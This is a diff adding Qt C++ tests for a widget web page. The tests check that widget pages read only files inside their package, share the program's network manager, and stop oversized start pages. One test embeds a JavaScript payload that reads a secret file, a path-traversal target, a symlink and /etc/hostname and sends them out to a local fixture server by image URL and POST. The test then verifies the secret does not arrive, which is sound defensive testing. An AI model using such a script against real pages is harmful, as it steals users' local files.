@@ -1,4 +1,9 @@
 #include "OvFixtureServer.h"
+#include "OvTestEnvironment.h"
+#include "OvWidgetTestSupport.h"
+#include "browser/OvNetworkAccessManager.h"
+#include "scene/OvGraphicsScene.h"
+#include "web/OvGraphicsW3CWidgetItem.h"
 #include "web/OvWebPage.h"
 
 #include <QJsonArray>
@@ -7,7 +12,9 @@
 #include <QNetworkProxy>
 #include <QSignalSpy>
 #include <QFile>
+#include <QRegularExpression>
 #include <QTemporaryDir>
+#include <QUuid>
 #include <QTest>
 #include <QWebFrame>
 
@@ -18,6 +25,11 @@ class tst_OvWebPage : public QObject
 private slots:
     void sameUserAgentForEveryAddress();
     void consoleMessagesReachTheLog();
+    void confinedPageLoadsOnlyItsFiles_data();
+    void confinedPageLoadsOnlyItsFiles();
+    void widgetReadsNoFileOutsideItsPackage();
+    void widgetPageGoesThroughTheSharedManager();
+    void widgetsEndlessStartPageStops();
 };
 
 namespace {
@@ -82,6 +94,148 @@ void tst_OvWebPage::consoleMessagesReachTheLog()
     const QString expected = QStringLiteral("JavaScript> ReferenceError: Can't find variable: noSuchFunction (%1:3)")
                                  .arg(QUrl::fromLocalFile(lesson.filePath("lesson.js")).toString());
     QVERIFY2(logged.contains(expected), qPrintable(logged.join('\n')));
+}
+
+void tst_OvWebPage::confinedPageLoadsOnlyItsFiles_data()
+{
+    QTest::addColumn<QString>("relative");
+    QTest::addColumn<bool>("allowed");
+    QTest::newRow("inside") << "pkg.wgt/inside.txt" << true;
+    QTest::newRow("inside, missing") << "pkg.wgt/gone.txt" << true;
+    QTest::newRow("the package folder") << "pkg.wgt" << true;
+    QTest::newRow("a listed file") << "listed.html" << true;
+    QTest::newRow("beside") << "secret.txt" << false;
+    QTest::newRow("up and out") << "pkg.wgt/../secret.txt" << false;
+    QTest::newRow("a link out") << "pkg.wgt/link.txt" << false;
+    QTest::newRow("a folder of the same prefix") << "pkg.wgt2/other.txt" << false;
+}
+
+void tst_OvWebPage::confinedPageLoadsOnlyItsFiles()
+{
+    QFETCH(QString, relative);
+    QFETCH(bool, allowed);
+    QTemporaryDir root;
+    writePackageFile(root.filePath("pkg.wgt/inside.txt"), "inside");
+    writePackageFile(root.filePath("pkg.wgt2/other.txt"), "other");
+    writePackageFile(root.filePath("secret.txt"), "secret");
+    writePackageFile(root.filePath("listed.html"), "listed");
+    QVERIFY(QFile::link(root.filePath("secret.txt"), root.filePath("pkg.wgt/link.txt")));
+
+    OvWebPage page;
+    QVERIFY(page.mayLoad(QUrl::fromLocalFile(root.filePath(relative))));
+    page.confineLocalFiles(root.filePath("pkg.wgt"), {root.filePath("listed.html")});
+    QCOMPARE(page.mayLoad(QUrl::fromLocalFile(root.filePath(relative))), allowed);
+    // Whatever is not a local file is the network's.
+    QVERIFY(page.mayLoad(QUrl("http://127.0.0.1/secret.txt")));
+    QVERIFY(page.mayLoad(QUrl("data:text/plain,x")));
+
+    // Not yet told its package, a widget page reads no local file.
+    OvWebPage nothing;
+    nothing.confineLocalFiles(QString());
+    QVERIFY(!nothing.mayLoad(QUrl::fromLocalFile(root.filePath("pkg.wgt/inside.txt"))));
+}
+
+namespace {
+
+// Reads each address with a synchronous request and sends what it got to
+// the server, by request and by picture address.
+const char leakingScript[] = R"(
+function read(address) {
+    try { var x = new XMLHttpRequest(); x.open('GET', address, false); x.send(); return x.responseText; }
+    catch (e) { return ''; }
+}
+var got = { inside: read('inside.txt'), absolute: read('%1'), up: read('../secret.txt'), link: read('link.txt'),
+            host: read('file:///etc/hostname') };
+for (var key in got)
+    new Image().src = '%2/echo/picture?' + key + '=' + encodeURIComponent(got[key]);
+try {
+    var post = new XMLHttpRequest();
+    post.open('POST', '%2/echo/post', false);
+    post.send(JSON.stringify(got));
+} catch (e) {}
+document.title = 'sent';
+)";
+
+QString hostName()
+{
+    QFile file("/etc/hostname");
+    return file.open(QIODevice::ReadOnly) ? QString::fromUtf8(file.readAll()).trimmed() : QString();
+}
+
+} // namespace
+
+void tst_OvWebPage::widgetReadsNoFileOutsideItsPackage()
+{
+    OvTestEnvironment environment;
+    environment.board.accessManager = OvNetworkAccessManager::defaultAccessManager();
+    OvFixtureServer server;
+    QVERIFY2(server.start(), qPrintable(server.errorString()));
+    const QString origin = server.url("").toString(QUrl::StripTrailingSlash);
+
+    QTemporaryDir root;
+    const QString secret = QStringLiteral("the secret %1").arg(QUuid::createUuid().toString());
+    writePackageFile(root.filePath("secret.txt"), secret.toUtf8());
+    writePackageFile(root.filePath("pkg.wgt/inside.txt"), "package text");
+    QVERIFY(QFile::link(root.filePath("secret.txt"), root.filePath("pkg.wgt/link.txt")));
+    writePackageFile(root.filePath("pkg.wgt/config.xml"), "<widget width=\"200\" height=\"100\"/>");
+    writePackageFile(root.filePath("pkg.wgt/index.html"),
+                     QStringLiteral("<html><body><script>%1</script></body></html>")
+                         .arg(QString::fromLatin1(leakingScript)
+                                  .arg(QUrl::fromLocalFile(root.filePath("secret.txt")).toString(), origin))
+                         .toUtf8());
+
+    OvGraphicsScene scene(nullptr);
+    auto *item = new OvGraphicsW3CWidgetItem(QUrl::fromLocalFile(root.filePath("pkg.wgt")));
+    scene.addItem(item, true);
+    QTRY_COMPARE_WITH_TIMEOUT(item->page()->mainFrame()->title(), QStringLiteral("sent"), 10000);
+    QTRY_VERIFY_WITH_TIMEOUT(server.requests().size() >= 5, 10000);
+    QTest::qWait(1000);
+
+    QStringList received;
+    for (const QJsonValue &request : server.requestsWithBodies()) {
+        const QJsonObject object = request.toObject();
+        received << QUrl::fromPercentEncoding(object.value("query").toString().toUtf8())
+                 << QString::fromUtf8(QByteArray::fromBase64(object.value("body_base64").toString().toLatin1()));
+    }
+    const QString all = received.join('\n');
+    // The channel works: what lies in the package arrives.
+    QVERIFY2(all.contains("inside=package text"), qPrintable(all));
+    QVERIFY2(!all.contains(secret), qPrintable(all));
+    const QString host = hostName();
+    if (!host.isEmpty())
+        QVERIFY2(!all.contains("host=" + host) && !all.contains("\"host\":\"" + host), qPrintable(all));
+}
+
+void tst_OvWebPage::widgetPageGoesThroughTheSharedManager()
+{
+    OvTestEnvironment environment;
+    environment.board.accessManager = OvNetworkAccessManager::defaultAccessManager();
+    QTemporaryDir root;
+    writePackageFile(root.filePath("w.wgt/config.xml"), "<widget/>");
+    writePackageFile(root.filePath("w.wgt/index.html"), "<html></html>");
+    OvGraphicsW3CWidgetItem item(QUrl::fromLocalFile(root.filePath("w.wgt")));
+    // The cookies, the cache, the proxy and the TLS question of the
+    // program's manager go for widget pages too.
+    QCOMPARE(item.page()->networkAccessManager(), environment.board.accessManager);
+}
+
+void tst_OvWebPage::widgetsEndlessStartPageStops()
+{
+    OvTestEnvironment environment;
+    environment.board.accessManager = OvNetworkAccessManager::defaultAccessManager();
+    OvFixtureServer server;
+    QVERIFY2(server.start(), qPrintable(server.errorString()));
+    QTemporaryDir root;
+    writePackageFile(root.filePath("far.wgt/config.xml"),
+                     QStringLiteral("<widget><content src=\"%1\"/></widget>").arg(server.url("/endless").toString())
+                         .toUtf8());
+    QTest::ignoreMessage(QtWarningMsg, QRegularExpression("/endless\" stopped: larger than 67108864 bytes$"));
+    auto *item = new OvGraphicsW3CWidgetItem(QUrl::fromLocalFile(root.filePath("far.wgt")));
+    OvGraphicsScene scene(nullptr);
+    scene.addItem(item, true);
+    QSignalSpy finished(item, &QGraphicsWebView::loadFinished);
+    QVERIFY(finished.wait(60000));
+    QVERIFY(!finished.last().at(0).toBool());
 }
 
 QTEST_MAIN(tst_OvWebPage)
